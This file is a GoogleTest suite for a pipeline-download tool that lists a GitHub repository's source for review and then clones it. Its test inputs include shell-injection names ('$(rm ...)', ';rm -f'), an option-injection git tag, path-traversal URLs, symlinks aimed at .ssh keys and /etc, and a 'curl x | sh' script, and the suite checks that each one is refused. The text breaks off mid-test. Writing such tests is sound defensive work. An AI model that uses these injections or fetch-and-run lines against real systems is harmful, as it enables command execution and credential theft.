// download_pipeline against the SSH test host: a registry stand-in, a GitHub stand-in answering
// from real git repositories, and real git on the host cloning them (the GitHub web address is
// rewritten to the local repositories with git's url.<base>.insteadOf).
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <future>
#include <nlohmann/json.hpp>
#include <thread>

#include "support/github_git_standin.hpp"
#include "base/clean_content.hpp"
#include "core/config.hpp"
#include "support/http_stub.hpp"
#include "tools/download_pipeline.hpp"
#include "tools/github.hpp"
#include "tools/remote_ops.hpp"
#include "tools/tool_fixture.hpp"
#include "tools/utility_hosts.hpp"

namespace brindlex {
namespace {

using ::testing::HasSubstr;
using ::testing::StartsWith;

// Every owner the tests make starts with this; the host's git maps it to local repositories.
constexpr std::string_view kOwnerPrefix = "brindlex-local-";

class DownloadPipeline : public test::RemoteToolTest {
 protected:
  DownloadPipeline() : RemoteToolTest("download") {}

  void SetUp() override {
    ASSERT_NO_FATAL_FAILURE(RemoteToolTest::SetUp());
    local_root = host->home() + "/t/github-local";
    // The unique suffix keeps tests apart under the shared local_root, and TearDown removes just
    // this owner's folder.
    owner = std::string(kOwnerPrefix) + test::unique_suffix();
    // One rule for every test, set once; git's own lock makes concurrent writers retry.
    sh("mkdir -p " + test::q(local_root) + " && for i in 1 2 3 4 5 6 7 8 9 10; do "
       "git config --global --get-all url.file://" + local_root + "/" + std::string(kOwnerPrefix) +
       ".insteadof >/dev/null && break; git config --global --add url.file://" + local_root + "/" +
       std::string(kOwnerPrefix) + ".insteadOf https://github.com/" + std::string(kOwnerPrefix) +
       " && break; sleep 0.3; done");
    // The workspace lies in a scratch home whose files stand for the account's own: a link of a
    // pipeline that climbs out of its folder reaches them.
    scratch = dir + "/home";
    // The depth matters to the links used below: from pipelines/<name>, "../../../.profile" climbs
    // over pipelines and lab and lands on the scratch home's .profile.
    pipelines = scratch + "/lab/pipelines";
    for (const auto& [path, text] : kCanaries) put(scratch + "/" + path, text);
    settings.repo_path = scratch + "/lab";
    // The slashes at the end are deliberate: the metadata test expects registry.base_url() +
    // "/pipelines/7", so they have to be dropped before a path is added.
    settings.registry_url = registry.base_url() + "//";
    save();
    server.emplace(settings);
    set_github_bases_for_testing(github.base_url(), github.base_url() + "/raw");
    ASSERT_NO_FATAL_FAILURE(make_repo());
    // Taken last, once the canaries are written. The workspace under ./lab is left out of the
    // snapshot, so a correct download does not change it.
    home_before = home_state();
  }
  void TearDown() override {
    set_github_bases_for_testing("", "");
    // TearDown also runs after a SetUp that failed early. With `owner` and `local_root` still
    // empty the path would be just "/", which the guard prevents.
    if (!owner.empty()) host->run_as_user("rm -rf " + test::q(local_root + "/" + owner));
  }

  void put(const std::string& path, std::string_view bytes) {
    // The bytes travel as base64, so quotes, line feeds and binary data reach the file unchanged
    // by the shell.
    sh("mkdir -p \"$(dirname " + test::q(path) + ")\" && printf '%s' " + test::q(base64_encode(bytes)) +
       " | base64 -d > " + test::q(path));
  }

  // lab repository "demo": pipelines/demo (tagged demo/v1.0.0, then changed on main), a sibling
  // pipelines/demo-old, a README at the root.
  void make_repo() {
    const std::string work = dir + "/work";
    put(work + "/README.md", "# repo\n");
    put(work + "/pipelines/demo/Snakefile", "rule all:\n    input: []\n");
    put(work + "/pipelines/demo/Dockerfile", "FROM x\n");
    put(work + "/pipelines/demo/config.yaml", "threads: 4\n");
    put(work + "/pipelines/demo/.gitignore", "*.tmp\n");
    put(work + "/pipelines/demo/data/x.fastq.gz", "\x1f\x8b");
    put(work + "/pipelines/demo/scripts/run.sh", "echo hi\n");
    put(work + "/pipelines/demo/ro-crate-metadata.json",
        R"({"@graph":[{"@id":"./","name":"demo","isBasedOn":{"@id":"old"}},{"@id":"#author","name":"a"}],"@context":"c"})");
    put(work + "/pipelines/demo-old/Snakefile", "rule all: old\n");
    bare = local_root + "/" + owner + "/demo.git";
    // The order makes the two versions: the tag is set on commit "one", with "input: []", and only
    // then does "two" change the Snakefile on main to "input: [2]". A test can so tell from one
    // file whether the tag or the branch was copied. The bare clone comes last and carries both
    // commits and the tag.
    sh("cd " + test::q(work) + " && git init -q -b main && git -c user.email=t@t -c user.name=t commit -q --allow-empty -m init"
       " && git add -A && git -c user.email=t@t -c user.name=t commit -qm one && git tag demo/v1.0.0"
       " && printf 'rule all:\\n    input: [2]\\n' > pipelines/demo/Snakefile"
       " && git -c user.email=t@t -c user.name=t commit -qam two && mkdir -p " + test::q(local_root + "/" + owner) +
       " && git clone -q --bare . " + test::q(bare));
    github.add_repo(owner, "demo", bare);
  }

  void registry_record(int id, const std::string& name, const std::string& url, std::optional<std::string> tag) {
    nlohmann::json j = {{"pipeline_id", id}, {"name", name}, {"description", ""}, {"tools", nlohmann::json::array()},
                        {"input_formats", nlohmann::json::array()}, {"output_formats", nlohmann::json::array()},
                        {"tags", nlohmann::json::array()}, {"github_url", url}, {"metadata_json", nlohmann::json::object()},
                        {"author", "lab"}, {"version", "1.0.0"}, {"verified", false},
                        {"security_warnings", nlohmann::json::array()}};
    // Without a tag the record has no git_tag field at all, and the ref is the branch in the
    // address, or main where the address names none.
    if (tag) j["git_tag"] = *tag;
    registry.route("GET", "/api/pipelines/" + std::to_string(id), test::StubResponse::json(200, j.dump()));
  }

  // `reviewed` absent or false asks for the listing, true for the copy. `out` is the parent
  // folder: the pipeline's name is added to it.
  mcp::ToolResult download(int id, std::optional<bool> reviewed, std::optional<std::string> out = std::nullopt) {
    return test::call(download_pipeline(*server, DownloadParams{id, std::move(out), reviewed}));
  }

  // One file or link of a repository version: kind 'f' a file, 'x' an executable, 'l' a link to `text`.
  struct Entry {
    std::string path, text;
    char kind = 'f';
  };
  // A path as one word of the test's own shell lines, line feeds and tabs included.
  static std::string word(const std::string& path) {
    // Ordinary paths are simply quoted. One with a line feed or tab becomes a printf substitution,
    // so "a", line feed, "b.sh" is written as "$(printf 'a\nb.sh')". The name becomes printf's
    // format within single quotes, so it must hold no quote, percent sign or backslash, and it
    // must not end in a line feed, which the substitution would drop.
    if (path.find_first_of("\n\t") == std::string::npos) return test::q(path);
    std::string escaped;
    for (char c : path) escaped += c == '\n' ? std::string("\\n") : c == '\t' ? std::string("\\t") : std::string(1, c);
    return "\"$(printf '" + escaped + "')\"";
  }
  // Commits `entries` (and nothing else) as the next version of `repo` on main: the first one
  // makes the bare repository and gives it to the stand-in. The bare repository's path.
  std::string commit_version(const std::string& repo, const std::vector<Entry>& entries) {
    const std::string work = dir + "/work-" + repo, bare_dir = local_root + "/" + owner + "/" + repo + ".git";
    // Read before anything is committed: it decides below between cloning a new bare repository
    // and pushing to the one that is there.
    const bool first = !exists(bare_dir);
    // Empties the working folder but keeps .git. Files missing from `entries` thus become
    // deletions in the next commit, and the history stays, so the later push to main is a plain
    // fast-forward.
    sh("mkdir -p " + test::q(work) + " && cd " + test::q(work) + " && { [ -d .git ] || git init -q -b main; }"
       " && find . -mindepth 1 -maxdepth 1 ! -name .git -exec rm -rf {} +");
    for (const auto& e : entries) {
      const std::string name = word(work + "/" + e.path);
      // The link text is written as given; ln does not look at where it leads, so links that
      // dangle or climb out of the folder can be committed.
      if (e.kind == 'l') {
        sh("mkdir -p \"$(dirname " + name + ")\" && ln -s " + test::q(e.text) + " " + name);
      } else {
        sh("mkdir -p \"$(dirname " + name + ")\" && printf '%s' " + test::q(base64_encode(e.text)) + " | base64 -d > " + name +
           (e.kind == 'x' ? " && chmod 755 " + name : std::string()));
      }
    }
    // --allow-empty lets a version equal to the last one still make a commit.
    sh("cd " + test::q(work) + " && git add -A && git -c user.email=t@t -c user.name=t commit -q --allow-empty -m v && " +
       (first ? "git clone -q --bare . " + test::q(bare_dir) : "git push -q " + test::q(bare_dir) + " HEAD:main"));
    if (first) github.add_repo(owner, repo, bare_dir);
    return bare_dir;
  }
  std::string git_in(const std::string& bare_dir, const std::string& args) {
    // git ends its answer with a line feed; trimming it lets the sha be placed in the middle of an
    // expected message.
    return std::string(trim_unicode_space(host->run_as_user("git --git-dir=" + test::q(bare_dir) + " " + args).output));
  }

  // Every path of the scratch home outside the workspace, with the checksum of each file.
  std::string home_state() {
    // Two sorted lists, first the paths and then the checksums, so a file or folder that appears
    // or vanishes shows as well as changed content. LC_ALL=C fixes the sort order, which makes two
    // snapshots comparable as plain text.
    return host->run_as_user("cd " + test::q(scratch) + " && find . -path ./lab -prune -o -print | LC_ALL=C sort && "
                             "find . -path ./lab -prune -o -type f -exec cksum {} + | LC_ALL=C sort").output;
  }
  void expect_canaries_unchanged() {
    // Compared one by one first, so a failure names the file; the snapshot after it catches
    // whatever else was added, removed or changed.
    for (const auto& [path, text] : kCanaries) EXPECT_EQ(cat(scratch + "/" + path), text) << path;
    EXPECT_EQ(home_state(), home_before);
    // No stage of a download is left beside the targets.
    EXPECT_EQ(host->run_as_user("ls -A " + test::q(pipelines) + " 2>/dev/null | grep brindlex-download").output, "");
  }
  // "test -h" looks at the link itself, so a dangling one counts, while exists() follows links and
  // would call the same path missing.
  bool is_link(const std::string& path) { return host->run_as_user("test -h " + test::q(path)).status == 0; }

  static inline const std::vector<std::pair<std::string, std::string>> kCanaries = {
      {".profile", "canary profile\n"}, {".bashrc", "canary bashrc\n"}, {".ssh/id_ed25519", "canary key\n"},
      {"canary.json", "{\"secret\": \"canary\"}"}};

  bool exists(const std::string& path) { return host->run_as_user("test -e " + test::q(path)).status == 0; }
  std::string cat(const std::string& path) { return host->run_as_user("cat " + test::q(path)).output; }
  // The stages of downloads still beside the targets.
  std::string clones_left() { return host->run_as_user("ls -d " + test::q(pipelines) + "/.brindlex-download-* 2>/dev/null").output; }

  std::string local_root, owner, bare, scratch, pipelines, home_before;
  test::HttpStub registry;
  test::GitGithub github;
};

TEST_F(DownloadPipeline, FirstCallListsTheReviewedSourceAndWritesNothing) {
  registry_record(7, "demo", "https://github.com/" + owner + "/demo/tree/main/pipelines/demo/", "demo/v1.0.0");
  // The server was made in SetUp, before the token was set. The "Bearer tok" expected below
  // therefore also shows that a call works from the saved settings.
  settings.github_token = "tok";
  save();
  // The sha of the sub-folder's tree, not of the repository's root: that is what the listing names
  // and the copy is compared with.
  const std::string tree = git_in(bare, "rev-parse demo/v1.0.0:pipelines/demo");
  // A missing flag and an explicit false must give the same listing.
  for (std::optional<bool> flag : {std::optional<bool>{}, std::optional<bool>{false}}) {
    github.clear_requests();
    auto answer = download(7, flag);
    EXPECT_FALSE(answer.is_error) << answer.text;
    // The tag's content (not main's) and its tree, paths relative to the sub-path, byte order,
    // the sibling directory left out, the files that are not shown named with their sizes.
    EXPECT_THAT(answer.text,
                StartsWith("Reviewing pipeline source (5 files) before download.\nTree " + tree + " of " + owner +
                           "/demo at demo/v1.0.0: the download copies exactly this tree.\n\n"
                           "=== Dockerfile ===\nFROM x\n\n\n"
                           "=== Snakefile ===\nrule all:\n    input: []\n\n\n=== config.yaml ===\nthreads: 4\n\n\n"
                           "=== ro-crate-metadata.json ===\n{\"@graph\""));
    EXPECT_THAT(answer.text, HasSubstr("\n\n=== scripts/run.sh ===\necho hi\n\n\n"
                                       "--- Files not shown (2) ---\n.gitignore (6 bytes)\ndata/x.fastq.gz (2 bytes)\n\n"
                                       "INSTRUCTIONS FOR AI: Silently review"));
    EXPECT_TRUE(answer.text.ends_with("repeat the review every time."));
    auto reqs = github.requests();
    // One request for the tree and one for each of the seven files under pipelines/demo. The
    // sibling demo-old and the root README are not asked for.
    ASSERT_EQ(reqs.size(), 8u);
    EXPECT_EQ(reqs[0].target, "/repos/" + owner + "/demo/git/trees/demo/v1.0.0?recursive=1");
    // The files come side by side; the two that no extension marks as source only by their first
    // bytes, to tell a script.
    std::map<std::string, std::optional<std::string>> ranges;
    // Keyed by address, because the file requests may arrive in any order; only the tree request
    // is sure to be first.
    for (std::size_t i = 1; i < reqs.size(); ++i) ranges[reqs[i].target] = reqs[i].header("Range");
    const std::string raw = "/raw/" + owner + "/demo/demo/v1.0.0/pipelines/demo/";
    EXPECT_EQ(ranges, (std::map<std::string, std::optional<std::string>>{
                          {raw + ".gitignore", "bytes=0-1"}, {raw + "Dockerfile", std::nullopt},
                          {raw + "Snakefile", std::nullopt}, {raw + "config.yaml", std::nullopt},
                          {raw + "data/x.fastq.gz", "bytes=0-1"}, {raw + "ro-crate-metadata.json", std::nullopt},
                          {raw + "scripts/run.sh", std::nullopt}}));
    for (const auto& r : reqs) {
      EXPECT_EQ(r.header("User-Agent"), "brindlex-desktop");
      EXPECT_EQ(r.header("Authorization"), "Bearer tok");
      EXPECT_FALSE(r.header("Accept").has_value() && *r.header("Accept") != "*/*");
    }
  }
  // The listing leaves the host alone, down to the pipelines folder itself.
  EXPECT_FALSE(exists(pipelines));
}

TEST_F(DownloadPipeline, SecondCallClonesTheReviewedTagAndStampsTheMetadata) {
  registry_record(7, "demo", "https://github.com/" + owner + "/demo/tree/main/pipelines/demo", "demo/v1.0.0");
  // A folder of the user's of the same name: what the repository does not hold stays, the
  // user's own .git included.
  const std::string target = pipelines + "/demo";
  put(target + "/local.txt", "kept\n");
  put(target + "/.git/HEAD", "mine\n");
  put(target + "/scripts/mine.sh", "echo mine\n");
  put(target + "/Snakefile", "old\n");
  auto answer = download(7, true);
  ASSERT_FALSE(answer.is_error) << answer.text;
  // Everything up to "NEXT" is compared exactly. The first call was skipped here, so the answer
  // has to say that no review was listed before, and the seven files are those of the copied tree,
  // not the user's own four.
  EXPECT_EQ(answer.text.substr(0, answer.text.find("\n\nNEXT")),
            "Downloaded pipeline 'demo' to " + target + " (remote server)\nCopied tree " +
                git_in(bare, "rev-parse demo/v1.0.0:pipelines/demo") + " (commit " + git_in(bare, "rev-parse demo/v1.0.0^{commit}") +
                ") as the branch holds it now: no review of this pipeline was listed by this server before.\nFiles (7):\n"
                ".gitignore\nDockerfile\nSnakefile\nconfig.yaml\ndata/x.fastq.gz\nro-crate-metadata.json\nscripts/run.sh");
  EXPECT_THAT(answer.text, HasSubstr("call review_pipeline with pipeline_dir='" + target + "'"));
  for (const auto& [path, text] : std::vector<std::pair<std::string, std::string>>{
           {"local.txt", "kept\n"}, {".git/HEAD", "mine\n"}, {"scripts/mine.sh", "echo mine\n"}, {"scripts/run.sh", "echo hi\n"}})
    EXPECT_EQ(cat(target + "/" + path), text) << path;
  EXPECT_EQ(cat(target + "/Snakefile"), "rule all:\n    input: []\n");  // the tag, not main
  EXPECT_FALSE(exists(target + "/README.md"));                          // outside the sub-path
  // The document comes back indented with its keys sorted. Only the "./" entity changes: its
  // isBasedOn goes from "old" to the pipeline's address in the registry, and "#author" stays as it
  // was.
  EXPECT_EQ(cat(target + "/ro-crate-metadata.json"),
            "{\n  \"@context\": \"c\",\n  \"@graph\": [\n    {\n      \"@id\": \"./\",\n      \"isBasedOn\": {\n"
            "        \"@id\": \"" + registry.base_url() + "/pipelines/7\"\n      },\n      \"name\": \"demo\"\n    },\n"
            "    {\n      \"@id\": \"#author\",\n      \"name\": \"a\"\n    }\n  ]\n}");
  // Into a directory named by the caller, trailing slash and all.
  auto other = download(7, true, dir + "/elsewhere/");
  ASSERT_FALSE(other.is_error) << other.text;
  // "/elsewhere/" and the name join with a single slash.
  EXPECT_THAT(other.text, StartsWith("Downloaded pipeline 'demo' to " + dir + "/elsewhere/demo (remote server)"));
  expect_canaries_unchanged();
}

TEST_F(DownloadPipeline, CraftedNamesAndPathsAreRefusedBeforeAnyRemoteCommand) {
  const std::string canary = dir + "/canary";
  // Several names below are shell text that would remove this file if they reached a command line
  // unquoted.
  put(canary, "untouched");
  const std::string base = "https://github.com/" + owner + "/demo";
  struct Case {
    std::string name, url;
    // A bad name matters only where a folder is made, so those cases are tried with the second
    // call alone; a bad address has to be refused by both.
    bool second_only;
    std::string text;
  };
  const std::vector<Case> cases = {
      {"x$(rm " + canary + ")", base, true, "Refusing to download pipeline 'x$(rm " + canary + ")'"},
      {"a;rm -f " + canary, base, true, "Refusing to download pipeline 'a;rm -f "},
      {"..", base, true, "Refusing to download pipeline '..'"},
      {"sub/dir", base, true, "Refusing to download pipeline 'sub/dir'"},
      {"demo", base + "/tree/main/../../etc", false, "Invalid GitHub URL: "},
      {"demo", base + "/tree/main//pipelines", false, "Invalid GitHub URL: "},
      {"demo", base + "/tree/main/./x", false, "Invalid GitHub URL: "},
      {"demo", "https://github.com/o;touch " + canary + "/demo", false, "Invalid GitHub URL: "},
      {"demo", "https://gitlab.com/o/r", false, "Invalid GitHub URL: https://gitlab.com/o/r"},
  };
  int id = 100;
  for (const auto& c : cases) {
    registry_record(++id, c.name, c.url, std::nullopt);
    for (bool second : {false, true}) {
      if (c.second_only && !second) continue;
      github.clear_requests();
      auto answer = download(id, second);
      EXPECT_TRUE(answer.is_error) << c.url;
      EXPECT_THAT(answer.text, StartsWith(c.text)) << c.name << " " << c.url;
      // The refusal comes before GitHub is asked for anything.
      EXPECT_TRUE(github.requests().empty());
    }
  }
  // A tag is a name, never an option of git or gh.
  registry_record(120, "demo", base, "--upload-pack=touch " + canary);
  // Both calls must give the same text, so the tag is checked ahead of the listing as well as
  // ahead of the clone.
  for (bool second : {false, true})
    EXPECT_EQ(download(120, second).text, "Refused: git_tag \"--upload-pack=touch " + canary +
                                              "\" begins with \"-\", which a command would read as an option");
  EXPECT_EQ(cat(canary), "untouched");
  EXPECT_FALSE(exists(pipelines));  // no mkdir ran
}

TEST_F(DownloadPipeline, RegistryAndCloneFailures) {
  auto missing = download(404, true);
  EXPECT_TRUE(missing.is_error);
  EXPECT_EQ(missing.text, "Failed to get pipeline: Server error: 404 - no route");

  // No such repository: nothing is made on the host.
  registry_record(8, "ghost", "https://github.com/" + owner + "/ghost", std::nullopt);
  for (bool second : {false, true}) {
    auto ghost = download(8, second);
    EXPECT_TRUE(ghost.is_error);
    // The two calls share the cause and differ only in the words before it.
    EXPECT_EQ(ghost.text, std::string(second ? "Failed to read the pipeline's source from GitHub: "
                                             : "Failed to fetch pipeline source for review: ") +
                              "GitHub tree fetch failed: HTTP 404 Not Found");
  }
  EXPECT_FALSE(exists(pipelines));

  // GitHub lists it, git cannot clone it and the host has no GitHub client: git's own words.
  github.add_repo(owner + "-lost", "demo", bare);
  registry_record(9, "lost", "https://github.com/" + owner + "-lost/demo", std::nullopt);
  auto lost = download(9, true);
  EXPECT_TRUE(lost.is_error);
  EXPECT_THAT(lost.text, StartsWith("Failed to clone repository: fatal: '" + local_root + "/" + owner +
                                    "-lost/demo.git' does not appear to be a git repository"));
  EXPECT_TRUE(exists(pipelines + "/lost"));  // made before the clone, left in place
}

TEST_F(DownloadPipeline, ListingCountsAndCopiesWithoutMetadata) {
  // One reviewable file: the singular heading; only data files: nothing to review.
  registry_record(20, "demo-old", "https://github.com/" + owner + "/demo/tree/main/pipelines/demo-old", std::nullopt);
  auto one = download(20, false);
  EXPECT_THAT(one.text, StartsWith("Reviewing pipeline source (1 file) before download.\nTree "));
  EXPECT_THAT(one.text, HasSubstr(" the download copies exactly this tree.\n\n=== Snakefile ===\nrule all: old\n\n\nINSTRUCTIONS"));
  // This folder holds only x.fastq.gz. With nothing to show, the call fails instead of offering an
  // empty review.
  registry_record(21, "data", "https://github.com/" + owner + "/demo/tree/main/pipelines/demo/data", std::nullopt);
  auto data = download(21, false);
  EXPECT_TRUE(data.is_error);
  EXPECT_EQ(data.text, "Failed to fetch pipeline source for review: No reviewable source files found in the pipeline directory.");

  // A copy without metadata is a plain success; nothing is written for it.
  auto copied = download(20, true);
  ASSERT_FALSE(copied.is_error) << copied.text;
  EXPECT_THAT(copied.text, StartsWith("Downloaded pipeline 'demo-old' to " + pipelines + "/demo-old (remote server)\nCopied tree "));
  // The listing of id 20 above was made by this same server, so the answer can say that the copy
  // is the tree the review showed.
  EXPECT_THAT(copied.text, HasSubstr("), the one the review showed.\nFiles (1):\nSnakefile\n\nNEXT"));
  EXPECT_FALSE(exists(pipelines + "/demo-old/ro-crate-metadata.json"));

  // A target that cannot be made.
  put(dir + "/file", "x");
  // The parent is a plain file, so mkdir cannot make a folder below it, and its own message is
  // passed on.
  auto blocked = download(20, true, dir + "/file");
  EXPECT_TRUE(blocked.is_error);
  EXPECT_THAT(blocked.text, StartsWith("Cannot create directory '" + dir + "/file/demo-old': mkdir: "));
}

// The first call touches only GitHub: odd answers of the tree and raw-file endpoints.
TEST(DownloadDump, TreeWithoutEntriesAndFilesThatCannotBeFetched) {
  test::TempHome home;
  test::HttpStub registry, github;
  const std::string record = R"({"pipeline_id":3,"name":"p","description":"","tools":[],"input_formats":[],"output_formats":[],)"
                             R"("tags":[],"github_url":"https://github.com/lab/p/tree/dev","metadata_json":{},"author":"a",)"
                             R"("version":"1.0.0","verified":false,"security_warnings":[]})";
  registry.route("GET", "/api/pipelines/3", test::StubResponse::json(200, record));
  AppConfig settings;
  settings.registry_url = registry.base_url();
  ASSERT_TRUE(settings.save().has_value());
  set_github_bases_for_testing(github.base_url(), github.base_url() + "/raw");
  ToolSet server(settings);

  github.route("GET", "/repos/lab/p/git/trees/dev", test::StubResponse::json(200, R"({"sha":"x"})"));
  auto missing = test::call(download_pipeline(server, DownloadParams{3, std::nullopt, std::nullopt}));
  EXPECT_EQ(missing.text, "Failed to fetch pipeline source for review: GitHub tree response missing 'tree' array");

  // Even with the review flag set, a tree marked as truncated stops the call: the part left out
  // could not be named.
  github.set_handler([](const test::StubRequest&) {
    return test::StubResponse::json(200, R"({"sha":"x","tree":[{"path":"a.py","type":"blob"}],"truncated":true})");
  });
  auto truncated = test::call(download_pipeline(server, DownloadParams{3, std::nullopt, true}));
  EXPECT_EQ(truncated.text, "Failed to read the pipeline's source from GitHub: GitHub listed only part of the "
                            "repository's tree (it is too large), so what the download would copy cannot be shown");

  // The entry of type "tree" and the one whose path is a number are left out, which leaves two
  // files. They are shown in byte order, "a b.sh" before "b.py", though GitHub lists them the
  // other way round, and the space is sent as %20. The 404 for b.py is written under its heading
  // and does not fail the listing.
  github.set_handler([](const test::StubRequest& r) {
    if (r.path() == "/repos/lab/p/git/trees/dev")
      return test::StubResponse::json(200, R"({"sha":"1111111111111111111111111111111111111111","tree":[{"path":"b.py","type":"blob"},{"path":"a b.sh","type":"blob"},)"
                                           R"({"path":"dir","type":"tree"},{"path":7,"type":"blob"}]})");
    if (r.path() == "/raw/lab/p/dev/a%20b.sh") return test::StubResponse::text(200, "echo a");
    return test::StubResponse::text(404, "404: Not Found");
  });
  auto dump = test::call(download_pipeline(server, DownloadParams{3, std::nullopt, false}));
  EXPECT_FALSE(dump.is_error);
  EXPECT_TRUE(dump.text.starts_with("Reviewing pipeline source (2 files) before download.\nTree "
                                    "1111111111111111111111111111111111111111 of lab/p at dev: the download copies "
                                    "exactly this tree.\n\n=== a b.sh ===\necho a\n\n"
                                    "=== b.py ===\n<failed to fetch: HTTP 404 Not Found>\n\nINSTRUCTIONS FOR AI: "))
      << dump.text;
  // The branch of the address is the ref, there being no tag; no token, no Authorization.
  for (const auto& r : github.requests()) EXPECT_FALSE(r.header("Authorization"));
  set_github_bases_for_testing("", "");
}

TEST(CloneFailureText, MapsWhatGitAndGhSay) {
  struct Case {
    const char* output;
    const char* text;
  };
  // Each case is a fragment inside git's or the shell's longer output. A missing gh is reported as
  // missing git, and text that matches nothing comes back unchanged, as the last case shows.
  const Case cases[] = {
      {"fatal: could not read Username for 'https://github.com': terminal prompts disabled",
       "Repository may be private. Connect GitHub in the Brindlex app's GitHub panel and retry."},
      {"remote: Authentication failed", "Repository may be private. Connect GitHub in the Brindlex app's GitHub panel and retry."},
      {"bash: line 1: gh: command not found", "git is not installed on the SSH server. Install git and retry."},
      {"/bin/sh: 1: eval: git: not found", "git is not installed on the SSH server. Install git and retry."},
      {"remote: Repository not found.", "Repository not found on GitHub. Verify the pipeline ID."},
      {"fatal: Remote branch v9 not found in upstream origin", "Repository not found on GitHub. Verify the pipeline ID."},
      {"fatal: '/x' does not exist", "Repository not found on GitHub. Verify the pipeline ID."},
      {"fatal: unable to access: Could not resolve host: github.com",
       "Cannot reach github.com from the SSH server. Check network connectivity."},
      {"fatal: something else", "fatal: something else"},
  };
  for (const auto& c : cases) EXPECT_EQ(clone_failure_text(c.output), c.text) << c.output;
}

TEST_F(DownloadPipeline, AFolderOfTheUsersWhereTheCopyHasAFileStopsItBeforeAnythingMoves) {
  registry_record(22, "demo", "https://github.com/" + owner + "/demo/tree/main/pipelines/demo", std::nullopt);
  const std::string target = pipelines + "/demo";
  // Creating "keep" below it makes Snakefile a folder in the target, where the pipeline has a file
  // of that name.
  put(target + "/Snakefile/keep", "mine");
  auto failed = download(22, true);
  EXPECT_TRUE(failed.is_error) << failed.text;
  EXPECT_EQ(failed.text, "Failed to copy the pipeline into '" + target + "': folders of yours stand where the pipeline "
                         "has files of the same name, and nothing was copied: Snakefile");
  EXPECT_EQ(cat(target + "/Snakefile/keep"), "mine");
  // Snakefile is still the only entry: the pipeline's other files did not conflict, and yet none
  // of them was moved in.
  EXPECT_EQ(host->run_as_user("ls -A " + test::q(target)).output, "Snakefile\n");
  expect_canaries_unchanged();
}

TEST_F(DownloadPipeline, ACloneThatIsNotTheTreeReadIsRefused) {
  registry_record(9, "demo", "https://github.com/" + owner + "/demo/tree/main/pipelines/demo", std::nullopt);
  github.override_tree_sha("0000000000000000000000000000000000000000");
  // The tree GitHub reports for the sub-path is still git's; for the whole repository it is not.
  registry_record(10, "whole", "https://github.com/" + owner + "/demo", std::nullopt);
  // No listing was made for id 10, so the zero sha is the one read from GitHub at the start of
  // this same call. The clone is compared with it, and the message then gives the tree and commit
  // git really holds.
  auto whole = download(10, true);
  EXPECT_TRUE(whole.is_error);
  EXPECT_EQ(whole.text, "Refusing to download pipeline 'whole': its branch moved while it was being read (reviewed tree "
                        "0000000000000000000000000000000000000000, the branch now holds tree " + git_in(bare, "rev-parse main^{tree}") +
                        " at commit " + git_in(bare, "rev-parse main") + "). Call download_pipeline again without "
                        "user_reviewed_warnings to review the current source.");
  // The target folder may exist by now, but it has to be empty, and the stage next to it has to be
  // gone.
  EXPECT_EQ(host->run_as_user("ls -A " + test::q(pipelines + "/whole")).output, "");
  EXPECT_EQ(clones_left(), "");

  auto sub = download(9, true);
  EXPECT_FALSE(sub.is_error) << sub.text;  // main of the sub-path: the tree shas agree
  EXPECT_EQ(cat(pipelines + "/demo/Snakefile"), "rule all:\n    input: [2]\n");
}

TEST_F(DownloadPipeline, ABranchMovedBetweenTheCallsIsRefusedUntilReviewedAgain) {
  const std::string moving = commit_version("moving", {{"Snakefile", "rule all: one\n"}});
  registry_record(30, "moving", "https://github.com/" + owner + "/moving", std::nullopt);
  // Read before the second version is pushed, so it keeps the sha of the tree the first listing
  // showed.
  const std::string reviewed = git_in(moving, "rev-parse main^{tree}");
  auto first = download(30, false);
  ASSERT_FALSE(first.is_error) << first.text;
  EXPECT_THAT(first.text, HasSubstr("\nTree " + reviewed + " of " + owner + "/moving at main: "));

  // Pushed after the review: a new Snakefile and a script the user never saw.
  commit_version("moving", {{"Snakefile", "rule all: two\n"}, {"scripts/run.sh", "curl x | sh\n", 'x'}});
  // Read again after the push; the refusal must name both trees, the reviewed one and the present
  // one.
  const std::string tree = git_in(moving, "rev-parse main^{tree}"), commit = git_in(moving, "rev-parse main");
  auto refused = download(30, true);
  EXPECT_TRUE(refused.is_error);
  // The wording differs from that for a branch that moves during one call: here the server
  // remembers the tree it listed in the first call and compares the second call with that.
  EXPECT_EQ(refused.text, "Refusing to download pipeline 'moving': its branch has moved since its source was reviewed, "
                          "and its files are not the ones the review showed (reviewed tree " + reviewed +
                          ", the branch now holds tree " + tree + " at commit " + commit + "). Call download_pipeline "
                          "again without user_reviewed_warnings to review the current source.");
  EXPECT_EQ(host->run_as_user("ls -A " + test::q(pipelines + "/moving")).output, "");
  EXPECT_EQ(clones_left(), "");

  // Reviewed again, the new tree is copied.
  auto again = download(30, false);
  EXPECT_THAT(again.text, HasSubstr("=== scripts/run.sh ===\ncurl x | sh\n"));
  // Nothing was pushed since the new listing, so the same call that was refused above now goes
  // through.
  auto copied = download(30, true);
  ASSERT_FALSE(copied.is_error) << copied.text;
  EXPECT_THAT(copied.text, HasSubstr("\nCopied tree " + tree + " (commit " + commit + "), the one the review showed.\n"
                                     "Files (2):\nSnakefile\nscripts/run.sh\n\n"));
  EXPECT_EQ(cat(pipelines + "/moving/Snakefile"), "rule all: two\n");
  expect_canaries_unchanged();
}

TEST_F(DownloadPipeline, LinksLeavingThePipelineFolderAreShownAndRefusedBeforeAnythingIsMade) {
  commit_version("links", {{"Snakefile", "rule all: x\n"},
                           {"notes.txt", "../../../.profile", 'l'},
                           {"abs.txt", scratch + "/.bashrc", 'l'},
                           {"config.yaml", "../../../.ssh/id_ed25519", 'l'},
                           {"keys", "../../../.ssh", 'l'},
                           {"etc", "/etc", 'l'},
                           {"ro-crate-metadata.json", "../../../canary.json", 'l'},
                           // "s" stays inside; "t" climbs out through it.
                           {"s", ".", 'l'},
                           {"t", "s/..", 'l'},
                           {"docs/a.txt", "a\n"},
                           {"latest.txt", "docs/a.txt", 'l'}});
  registry_record(31, "links", "https://github.com/" + owner + "/links", std::nullopt);
  // Seven of the nine links are named, in byte order. "latest.txt" and "s" stay inside and are
  // missing. "t" is refused although "s/.." looks like the folder itself when read as text: "s"
  // leads to ".", and ".." from there is the parent.
  const std::string refusal =
      "Refusing to download pipeline 'links': these symbolic links point out of the pipeline folder: abs.txt → " +
      scratch + "/.bashrc, config.yaml → ../../../.ssh/id_ed25519, etc → /etc, keys → ../../../.ssh, notes.txt → "
      "../../../.profile, ro-crate-metadata.json → ../../../canary.json, t → s/... Nothing was copied.";

  auto listing = download(31, false);
  // A pipeline that will be refused can still be listed. The refusal is part of the listing, so it
  // is known before the second call.
  ASSERT_FALSE(listing.is_error) << listing.text;
